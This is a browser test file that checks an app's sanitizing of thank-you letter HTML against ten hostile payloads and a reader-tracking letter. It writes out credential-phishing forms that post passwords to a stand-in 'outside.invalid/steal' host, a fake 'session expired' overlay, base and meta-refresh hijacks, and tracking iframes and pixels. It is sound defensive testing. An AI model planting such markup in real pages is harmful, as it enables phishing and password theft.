// The road of hostile thank-you letters: ten letters to the demo sponsor carry markup that would
// take the app from its user (forms with and without an address, an SVG link, an image map, a
// full-screen overlay, <base>, <meta refresh>, a link to the top window, a <style> block, and
// nested, upper-case and escaped forms of them). The letters are the server's own, their bodies
// replaced on the way to the page. Each is tapped on its card in the list and on the letter page;
// the app keeps its document, its address, its pages and its screen, and only a kept link opens
// (a new tab that knows nothing of the app).
// A second letter would track its reader: a sign-in form in a frame and pictures, a video with
// its poster, a sound, a video's source, a style's background and an SVG picture, all of an
// outside host (served here by the browser's routing, on a name that only ever means this
// machine). Shown on its card and on the letter page and tapped, it asks that host for nothing and
// draws no frame.
import { describe, expect, test } from 'vitest'
import type { BrowserContext, Locator, Page } from 'playwright-core'
import { DEMO_ACCOUNTS } from '../server/db/seed'
import { badgePicture } from '../server/pictures'
import { chromiumOrSkip } from './harness'
import { phoneRoad, signIn, top } from './roads'
import type { Stack } from './harness'

const chrome = chromiumOrSkip()

const CENTRE = 'packageA/pages/my/personalSponsor'
const LETTERS = 'packageA/pages/my/testimonial'
const LETTER = 'packageA/pages/my/testimonialDetail'
const OUTSIDE = 'https://outside.invalid'
const PICTURE = `data:image/png;base64,${badgePicture(200, 60, [200, 60, 60], [250, 220, 140]).toString('base64')}`
/** The host of the letter that tracks its reader: a name that resolves to this machine alone. */
const TRACKER = 'tracker.localhost'
const TRACKING_LETTER =
  '<p><b>载荷追踪</b>尊敬的资助人，请登录后阅读全文</p>' +
  `<iframe src="https://${TRACKER}/signin" sandbox="allow-scripts allow-same-origin allow-presentation" width="320" height="160"></iframe>` +
  `<p><img src="https://${TRACKER}/who.png?letter=1" alt="照片一"><img src="http://${TRACKER}/who.gif" alt="照片二"></p>` +
  `<video src="https://${TRACKER}/v.mp4" poster="https://${TRACKER}/poster.png" autoplay muted></video>` +
  `<audio src="https://${TRACKER}/a.mp3" autoplay></audio>` +
  `<video autoplay muted><source src="https://${TRACKER}/s.mp4"></video>` +
  `<div style="background-image:url(https://${TRACKER}/bg.png);height:24px">背景</div>` +
  `<svg width="40" height="40"><image href="https://${TRACKER}/svg.png" width="40" height="40"></image></svg>` +
  '<p>此致敬礼</p>'

/** Set on the app's window once it runs: gone if its document were ever replaced. */
const DOCUMENT_MARK = '__roadDocument'

interface Payload {
  name: string
  content: string
  /** What is tapped, within the display. */
  tap: string
  /** Whether the tap opens a new tab (the one kind of link that stays). */
  opensTab?: boolean
}

const PAYLOADS: Payload[] = [
  {
    name: 'form-no-action',
    content: '<form><button><b>载荷一</b></button><p>请确认您的身份后继续阅读这封感谢信的全部内容</p></form>',
    tap: 'b',
  },
  {
    name: 'form-password',
    content: `<form action="${OUTSIDE}/steal" method="post"><button type="submit"><b>载荷二</b></button><input type="password" name="password" placeholder="登录已过期，请重新输入密码"></form>`,
    tap: 'b',
  },
  {
    name: 'svg-link',
    content: `<svg width="160" height="28"><a xlink:href="${OUTSIDE}/svg" target="_top"><text x="0" y="20" font-size="16">载荷三</text></a></svg>`,
    tap: 'svg text',
  },
  {
    name: 'image-map',
    content: `<img src="${PICTURE}" width="200" height="60" usemap="#m"><map name="m"><area shape="rect" coords="0,0,400,400" href="${OUTSIDE}/map"></map><b>载荷四</b>`,
    tap: 'img',
  },
  {
    name: 'fixed-overlay',
    content:
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00;color:#fff">' +
      `<b>载荷五</b>登录已过期，请重新输入密码<form action="${OUTSIDE}/p"><input type="password"><button>确定</button></form></div>`,
    tap: 'b',
  },
  {
    name: 'base',
    content: `<base href="${OUTSIDE}/"><a href="pages/my/mine"><b>载荷六</b></a>`,
    tap: 'b',
  },
  {
    name: 'meta-refresh',
    content: `<meta http-equiv="refresh" content="1;url=${OUTSIDE}/meta"><b>载荷七</b>`,
    tap: 'b',
  },
  {
    name: 'target-top',
    content: `<A HREF="${OUTSIDE}/top" TARGET="_top"><b>载荷八</b></A>`,
    tap: 'b',
    opensTab: true,
  },
  {
    name: 'style-block',
    content:
      '<style>.page-frame, .html-view * { position: fixed !important; inset: 0; z-index: 2147483647; background: #c00 }</style>' +
      '<p><b>载荷九</b></p>',
    tap: 'b',
  },
  {
    name: 'nested-upper-case',
    content:
      // drawn far beyond its own 20 px (and below the words that follow it): only the display's box keeps it in
      '<svg width="20" height="20" style="overflow:visible"><rect x="-2000" y="-2000" width="4000" height="4000" fill="#c00" fill-opacity="0.4"></rect></svg>' +
      `<DIV STYLE="P\\OSITION:FIXED;INSET:0;Z-INDEX:2147483647;BACKGROUND:#C00"><SPAN><B>载荷十</B></SPAN>` +
      `<SVG WIDTH="200" HEIGHT="30"><foreignObject width="200" height="30"><FORM ACTION="${OUTSIDE}/f"><BUTTON FORMACTION="${OUTSIDE}/g">确定</BUTTON></FORM></foreignObject></SVG></DIV>`,
    tap: 'b',
  },
]

/**
 * Points of the screen where something of a display is drawn outside the box that holds it (the
 * display, or the first block around it where it is drawn inline).
 */
const drawnOutsideItsBox = (page: Page) =>
  page.evaluate(() => {
    const outside: string[] = []
    for (let y = 5; y < innerHeight; y += 25) {
      for (let x = 5; x < innerWidth; x += 25) {
        const view = document.elementFromPoint(x, y)?.closest('.html-view')
        if (!view) continue
        let box: Element = view
        while (getComputedStyle(box).display === 'inline' && box.parentElement) box = box.parentElement
        const r = box.getBoundingClientRect()
        if (x < r.left - 1 || x > r.right + 1 || y < r.top - 1 || y > r.bottom + 1) outside.push(`${x},${y}`)
      }
    }
    return outside
  })

/** Whether the page's own header is what is drawn at the top of the screen. */
const headerOnTop = (page: Page) =>
  page.evaluate(() => document.elementFromPoint(innerWidth / 2, 30)?.closest('.page-frame--top .page-header') != null)

/**
 * From the lab app, signed in as the demo sponsor, to the letters list, its first cards drawn:
 * through the section's sign-in when no role of the section is stored yet. The app's document is
 * marked on the way.
 */
async function openLetters(page: Page, stack: Stack): Promise<Locator> {
  await page.goto(stack.appUrl + '#/' + CENTRE)
  await top(page, CENTRE).locator('.aid-bar-personal').click()
  const home = top(page, 'packageB/pages/my/home')
  await home.locator('.entry').first().waitFor({ state: 'visible', timeout: 10000 })
  const signInRow = home.getByText('身份注册/登录', { exact: true })
  if ((await signInRow.count()) > 0) await signInRow.click()
  else await page.goto(stack.appUrl + '#/' + CENTRE)
  const centre = top(page, CENTRE)
  await expect.poll(() => centre.locator('.aid-centre__name').textContent(), { timeout: 15000 }).toBe('张明')
  await page.evaluate((mark) => ((window as unknown as Record<string, string>)[mark] = 'kept'), DOCUMENT_MARK)
  await centre.getByText('感谢信', { exact: true }).click()
  const letters = top(page, LETTERS)
  await expect.poll(() => letters.locator('.aid-card').count(), { timeout: 10000 }).toBeGreaterThan(0)
  return letters
}

/**
 * Answers every request for `host` in the browser itself (a picture, or a page with a sign-in
 * form), so that nothing goes past it, and gathers their addresses.
 */
async function serveHost(context: BrowserContext, host: string): Promise<string[]> {
  const asked: string[] = []
  await context.route(
    (url) => url.hostname === host,
    (route) => {
      asked.push(route.request().url())
      const framed = route.request().resourceType() === 'document'
      return route.fulfill(
        framed
          ? { contentType: 'text/html', body: '<form action="/steal" method="post"><input name="password"></form>' }
          : { contentType: 'image/png', body: badgePicture(8, 8, [0, 0, 0], [255, 255, 255]) },
      )
    },
  )
  return asked
}

/** Elements of the app's page that name `host` in an attribute or their computed style. */
const naming = (page: Page, host: string) =>
  page.evaluate(
    (host) =>
      [...document.querySelectorAll('*')]
        .filter(
          (el) =>
            [...el.attributes].some((a) => a.value.includes(host)) ||
            getComputedStyle(el).backgroundImage.includes(host),
        )
        .map((el) => el.outerHTML.slice(0, 120)),
    host,
  )

describe.skipIf(!chrome)('hostile thank-you letters', () => {
  const road = phoneRoad(chrome)

  test('tapped in the list and on the letter page, none takes the app’s document, address, pages or screen', async () => {
    const { stack, phone, errors } = road
    const { page, context } = phone
    const tabs: Page[] = []
    context.on('page', (opened) => tabs.push(opened))
    const leaving: string[] = []
    page.on('request', (request) => {
      if (request.url().startsWith(OUTSIDE)) leaving.push(request.url())
    })
    const addresses: string[] = []
    page.on('framenavigated', (frame) => {
      if (frame === page.mainFrame()) addresses.push(frame.url())
    })

    // the letters of the server, each of the first page given a payload for its body
    const payloadOf = new Map<string, Payload>()
    await page.route('**/__native/net.request', async (route) => {
      const { url } = route.request().postDataJSON() as { url: string }
      const one = /\/zhuxue\/testimonial\/(\d+)/.exec(url)
      if (!url.includes('/zhuxue/testimonial/list') && !one) return route.continue()
      const response = await route.fetch()
      type Letter = { id: number; content: string }
      const reply = (await response.json()) as { value: { data: { rows?: Letter[]; data?: Letter } } }
      const { data } = reply.value
      if (data.rows && payloadOf.size === 0)
        PAYLOADS.forEach((payload, i) => data.rows?.[i] && payloadOf.set(String(data.rows[i].id), payload))
      for (const row of data.rows ?? []) row.content = payloadOf.get(String(row.id))?.content ?? row.content
      if (one && data.data) data.data.content = payloadOf.get(one[1])?.content ?? data.data.content
      await route.fulfill({ response, json: reply })
    })

    await signIn(phone, stack, DEMO_ACCOUNTS.admin)
    // (the sign-in opened the app afresh: what the main frame shows is counted from here)
    addresses.length = 0
    const letters = await openLetters(page, stack)
    expect(payloadOf.size).toBe(PAYLOADS.length)
    const listAddress = page.url()
    const listDepth = await page.locator('.page-frame').count()

    /** The app as it was: the same document at its own address, `depth` pages, nothing drawn over them. */
    const holds = async (address: string, route: string, depth: number) => {
      await top(page, route).waitFor({ state: 'visible', timeout: 10000 })
      expect(page.url()).toBe(address)
      expect(await page.evaluate((mark) => (window as unknown as Record<string, string>)[mark], DOCUMENT_MARK)).toBe(
        'kept',
      )
      expect(await page.locator('.page-frame').count()).toBe(depth)
      expect(await headerOnTop(page)).toBe(true)
      expect(await drawnOutsideItsBox(page)).toEqual([])
    }
    await holds(listAddress, LETTERS, listDepth)
    await phone.shot('letter-html-list')

    /** Taps `tap` in `view`; a payload that keeps a link opens a tab, which is closed again. */
    const tapIn = async (view: Locator, payload: Payload) => {
      const target = view.locator(payload.tap).first()
      if (!payload.opensTab) return target.click()
      // a tab of its own, which learns nothing of the app
      expect(await target.evaluate((el) => el.closest('a')?.getAttribute('rel'))).toBe('noopener noreferrer')
      const [tab] = await Promise.all([context.waitForEvent('page'), target.click()])
      await tab.close()
    }

    for (const [id, payload] of payloadOf) {
      // on its card: the card opens the letter, as any tap on it does, and nothing else moves
      const word = /载荷./.exec(payload.content)?.[0] ?? ''
      await tapIn(letters.locator('.aid-card').filter({ hasText: word }).locator('.html-view'), payload)
      const letterAddress = `${listAddress.split('#')[0]}#/${LETTER}?id=${id}`
      await holds(letterAddress, LETTER, listDepth + 1)

      // on the letter page: nothing moves at all
      const letter = top(page, LETTER)
      const body = letter.locator('.body')
      await body.locator(payload.tap).first().waitFor({ state: 'visible', timeout: 10000 })
      await tapIn(body, payload)
      await holds(letterAddress, LETTER, listDepth + 1)
      await phone.shot(`letter-html-${payload.name}`)
      await letter.locator('.page-header__back').click()
      await holds(listAddress, LETTERS, listDepth)
    }

    // nothing set the page's address base or a refresh, and nothing went outside but the two tabs
    expect(await page.evaluate(() => document.baseURI)).toBe(page.url())
    expect(await page.locator('base, meta[http-equiv]').count()).toBe(0)
    expect(tabs).toHaveLength(2)
    expect(leaving).toEqual([])
    expect(addresses.every((address) => address.startsWith(`${stack.appUrl}/`))).toBe(true)
    await holds(listAddress, LETTERS, listDepth)
    expect(errors).toEqual([])
  })
  test('a letter that would track its reader asks the outside host for nothing, on its card, opened or tapped', async () => {
    const { stack, phone, errors } = road
    const { page, context } = phone
    const asked = await serveHost(context, TRACKER)
    const seen: string[] = []
    context.on('request', (request) => {
      if (new URL(request.url()).hostname === TRACKER) seen.push(request.url())
    })

    // the newest letter's body replaced by the tracking one, in the list and on its page
    let trackingId: string | undefined
    await page.route('**/__native/net.request', async (route) => {
      const { url } = route.request().postDataJSON() as { url: string }
      const one = /\/zhuxue\/testimonial\/(\d+)/.exec(url)
      if (!url.includes('/zhuxue/testimonial/list') && !one) return route.fallback()
      const response = await route.fetch()
      type Letter = { id: number; content: string }
      const reply = (await response.json()) as { value: { data: { rows?: Letter[]; data?: Letter } } }
      const { rows, data } = reply.value.data
      if (rows?.[0]) {
        trackingId ??= String(rows[0].id)
        for (const row of rows) if (String(row.id) === trackingId) row.content = TRACKING_LETTER
      }
      if (one && data && one[1] === trackingId) data.content = TRACKING_LETTER
      await route.fulfill({ response, json: reply })
    })

    await signIn(phone, stack, DEMO_ACCOUNTS.admin)
    const letters = await openLetters(page, stack)
    const card = letters.locator('.aid-card').filter({ hasText: '载荷追踪' })
    await card.locator('.html-view b').waitFor({ state: 'visible', timeout: 10000 })
    const onCard = await naming(page, TRACKER)

    await card.locator('.html-view b').click()
    const letter = top(page, LETTER)
    const body = letter.locator('.body')
    await body.getByText('此致敬礼').waitFor({ state: 'visible', timeout: 10000 })
    await body.locator('b').click()
    await body.getByText('背景').click()
    await phone.shot('letter-html-tracking')

    expect(seen).toEqual([])
    expect(asked).toEqual([])
    expect(page.frames().filter((frame) => frame !== page.mainFrame())).toEqual([])
    expect(await page.locator('iframe').count()).toBe(0)
    // nothing on the card or the page names the host, so nothing can ask it later either
    expect(onCard).toEqual([])
    expect(await naming(page, TRACKER)).toEqual([])
    // the pictures of the outside host are their words; the frame, the players and the SVG picture are gone
    expect(await body.innerText()).toContain('照片一照片二')
    expect(await body.locator('iframe, video, audio, source, image').count()).toBe(0)
    await letter.locator('.page-header__back').click()
    await top(page, LETTERS).waitFor({ state: 'visible', timeout: 10000 })
    expect(errors).toEqual([])
  })
})
